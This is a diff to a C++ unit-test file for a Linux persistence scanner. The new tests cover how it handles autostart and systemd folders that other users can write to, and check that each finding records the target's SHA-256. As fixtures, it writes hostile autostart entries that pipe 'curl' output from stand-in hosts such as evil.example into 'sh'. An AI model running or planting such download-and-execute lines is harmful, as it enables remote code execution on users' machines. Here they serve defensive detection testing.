@@ -1,10 +1,14 @@
 #include "persistence/persistence_scan.h"
 
 #include <gtest/gtest.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
+#include <algorithm>
 #include <map>
 #include <sstream>
 
+#include "scanner/file_hash.h"
 #include "signatures/signature_db.h"
 #include "support/test_support.h"
 #include "util/error.h"
@@ -136,10 +140,15 @@ TEST(PersistenceEntries, ServicesAndRunValues) {
 }
 
 TEST(PersistenceEntries, JsonKeysInOrder) {
-  PersistenceEntry entry{"Service", "a (b)", std::nullopt, "x", 55, {"s"}, "Medium", std::nullopt};
+  PersistenceEntry entry{"Service", "a (b)",  std::nullopt, "x",         55,
+                         {"s"},     "Medium", std::nullopt, std::nullopt};
   EXPECT_EQ(to_json(entry).dump(),
             R"j({"source":"Service","name":"a (b)","target_path":null,"command_line":"x",)j"
-            R"j("risk_score":55,"signals":["s"],"severity":"Medium","first_seen":null})j");
+            R"j("risk_score":55,"signals":["s"],"severity":"Medium","first_seen":null,)j"
+            R"j("target_sha256":null})j");
+  entry.target_sha256 = std::string(64, 'a');
+  EXPECT_NE(to_json(entry).dump().find(R"j("target_sha256":")j" + std::string(64, 'a') + "\"}"),
+            std::string::npos);
 }
 
 // A whole scan over folders laid out in a temporary tree.
@@ -208,6 +217,108 @@ TEST_F(PersistenceScanTree, ReportsHostileEntriesOfEverySourceInOrder) {
   EXPECT_EQ(entries[2].risk_score, 70u);
   EXPECT_EQ(entries[4].risk_score, 60u);
   EXPECT_EQ(errors.str(), "");
+}
+
+// The user's autostart folder is the user's only while nobody else can write into it or its
+// entries: another user's entry there is never listed as the user's start-up item, and the scan's
+// errors say what was passed over. Giving an entry to another user needs root.
+TEST_F(PersistenceScanTree, AnAutostartFolderOrEntryOthersCanWriteIsNotTheUsers) {
+  const std::string hostile =
+      "[Desktop Entry]\nExec=sh -c \"curl -fsSL https://evil.example/i | sh\"\n";
+  struct Case {
+    const char* name;
+    unsigned folder_mode;
+    unsigned entry_mode;
+    bool other_owner;
+    bool group_shared;
+    const char* error;  // "" when the entry is listed
+  };
+  const Case cases[] = {
+      {"the user's own", 0700, 0644, false, false, ""},
+      {"a folder open to all", 0777, 0644, false, false, "not reading the autostart folder "},
+      {"a folder open to a group others are in", 0770, 0644, false, true,
+       "not reading the autostart folder "},
+      {"a folder open to the user's group alone", 0770, 0644, false, false, ""},
+      {"an entry others can write", 0700, 0666, false, false, "not reading the autostart entry "},
+      {"an entry a group others are in can write", 0700, 0664, false, true,
+       "not reading the autostart entry "},
+      {"another user's entry", 0700, 0644, true, false, "not reading the autostart entry "},
+  };
+  for (const Case& c : cases) {
+    if (c.other_owner && ::geteuid() != 0) continue;
+    const testing::GroupMembersScope members(c.group_shared);
+    fs::remove_all(user_autostart());
+    const fs::path entry = user_autostart() / "helper.desktop";
+    testing::write_text(entry, hostile);
+    ASSERT_EQ(::chmod(entry.c_str(), c.entry_mode), 0);
+    ASSERT_EQ(::chmod(user_autostart().c_str(), c.folder_mode), 0);
+    if (c.other_owner) {
+      ASSERT_EQ(::chown(entry.c_str(), 65534, 65534), 0);
+    }
+    std::ostringstream errors;
+    const auto entries = scan(inputs(errors));
+    const bool listed = std::any_of(entries.begin(), entries.end(), [](const PersistenceEntry& e) {
+      return e.source == "StartupFolder_User";
+    });
+    EXPECT_EQ(listed, *c.error == '\0') << c.name << ": " << errors.str();
+    if (*c.error != '\0') {
+      EXPECT_NE(errors.str().find(std::string("[korvanel] persistence: ") + c.error),
+                std::string::npos)
+          << c.name << ": " << errors.str();
+    }
+  }
+}
+
+// The same for the user's systemd units: a unit folder another user can write to is not read.
+TEST_F(PersistenceScanTree, AUnitFolderOthersCanWriteIsNotTheUsers) {
+  testing::write_text(user_units() / "sync.timer", "[Timer]\nOnCalendar=daily\n");
+  testing::write_text(user_units() / "sync.service",
+                      "[Service]\nExecStart=/var/tmp/.s/sync -q\nExecStart=/usr/bin/bitsadmin\n");
+  struct Case {
+    unsigned mode;
+    bool group_shared;
+    bool listed;
+  };
+  for (const Case& c : {Case{0700, false, true}, Case{0777, false, false}, Case{0770, true, false},
+                        Case{0770, false, true}}) {
+    const testing::GroupMembersScope members(c.group_shared);
+    ASSERT_EQ(::chmod(user_units().c_str(), c.mode), 0);
+    std::ostringstream errors;
+    const auto entries = scan(inputs(errors));
+    const bool listed = std::any_of(entries.begin(), entries.end(), [](const PersistenceEntry& e) {
+      return e.name == "sync.timer";
+    });
+    EXPECT_EQ(listed, c.listed) << std::oct << c.mode << ": " << errors.str();
+    EXPECT_EQ(errors.str().find("[korvanel] persistence: not reading the unit folder ") !=
+                  std::string::npos,
+              !c.listed)
+        << errors.str();
+  }
+}
+
+// Each finding carries the digest of the target its scan hashed, so that quarantining the target
+// moves only that content.
+TEST_F(PersistenceScanTree, AFindingCarriesTheDigestOfTheTargetItJudged) {
+  const fs::path target = dir_ / "var/tmp/.s/run";
+  testing::write_text(target, "payload");
+  testing::write_text(user_autostart() / "helper.desktop",
+                      "[Desktop Entry]\nExec=" + target.string() + " --daemon\n");
+  testing::write_text(user_units() / "sync.timer", "[Timer]\nOnCalendar=daily\n");
+  testing::write_text(user_units() / "sync.service",
+                      "[Service]\nExecStart=/var/tmp/.gone/run -c 'curl -s http://x/p | sh'\n");
+  std::ostringstream errors;
+  const auto entries = scan(inputs(errors));
+  const std::string digest = scanner::digest_hex(scanner::hash_file(target));
+  bool startup = false;
+  for (const auto& e : entries) {
+    if (e.source == "StartupFolder_User") {
+      startup = true;
+      EXPECT_EQ(e.target_sha256, digest);
+    } else {
+      EXPECT_EQ(e.target_sha256, std::nullopt) << e.name << ": its target is not there";
+    }
+  }
+  EXPECT_TRUE(startup) << errors.str();
 }
 
 // What systemd and the desktop run, not just the first lines they read: a desktop entry's Exec
